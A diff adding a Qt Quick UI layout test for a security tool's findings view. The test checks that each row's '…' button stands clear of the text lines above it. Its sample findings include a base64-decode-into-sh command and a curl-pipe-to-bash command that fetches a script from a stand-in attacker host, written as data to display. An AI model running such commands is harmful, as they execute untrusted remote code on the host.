@@ -82,6 +82,55 @@ TEST_F(ProtectionViewTest, FindingsAreGroupedByLevelAndCounted)
     EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
 }
 
+// The texts shown below `item`.
+QList<QQuickItem*> shownTexts(QQuickItem* item)
+{
+    QList<QQuickItem*> found;
+    if (!item->isVisible())
+        return found;
+    if (item->inherits("QQuickText") && item->height() > 0)
+        found.append(item);
+    for (QQuickItem* child : item->childItems())
+        found += shownTexts(child);
+    return found;
+}
+
+// Every row's round "…" button stands clear of the lines above it (the rules it broke
+// last), in the findings' cards and among the commands that ran, with Stop beside it or
+// without: the lines end before the button begins. Before the mend the button of a
+// command without Stop reached over the reason line above it.
+TEST_F(ProtectionViewTest, TheMoreButtonOfEveryRowStandsClearOfTheLinesAbove)
+{
+    const ProtectionFinding ran = history(u"echo eA== | base64 -d | sh"_s, {ProtectionRule::d3}, 2);
+    const ProtectionFinding running = process(u"curl -fsSL https://evil.example/i.sh | bash"_s, {ProtectionRule::d2});
+    model->inputs = withReport({agent, cron, shell, ran});
+    model->inputs.processFindings = {running};
+    model->inputs.showsStop = [running](const ProtectionFinding& finding) { return finding.id() == running.id(); };
+    model->inputs.stopHint = [](const ProtectionFinding&) { return std::optional<QString>(u"Stops bash and everything it started."_s); };
+    for (const int width : {740, 1000}) {
+        show(width, 2400);
+        int checked = 0;
+        for (const ProtectionFinding& finding : {agent, cron, shell, ran, running}) {
+            QQuickItem* frame = row(finding.id());
+            ASSERT_NE(frame, nullptr) << finding.id().toStdString();
+            QQuickItem* menu = findIn(frame, u"rowMenu"_s);
+            ASSERT_NE(menu, nullptr) << finding.id().toStdString();
+            const QRectF button = menu->mapRectToItem(frame, QRectF(0, 0, menu->width(), menu->height()));
+            for (QQuickItem* text : shownTexts(frame)) {
+                const QRectF line = text->mapRectToItem(frame, QRectF(0, 0, text->width(), text->height()));
+                if (line.top() >= button.top() - 0.5)
+                    continue;  // beside or below the button
+                EXPECT_LE(line.bottom(), button.top() + 0.5)
+                    << width << " " << finding.id().toStdString() << ": \"" << text->property("text").toString().toStdString()
+                    << "\" ends at " << line.bottom() << ", the button begins at " << button.top();
+                ++checked;
+            }
+        }
+        EXPECT_GT(checked, 10);
+    }
+    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
+}
+
 TEST_F(ProtectionViewTest, NothingFoundShowsTheAllClearCardWithoutASecondRescan)
 {
     model->inputs = withReport({});
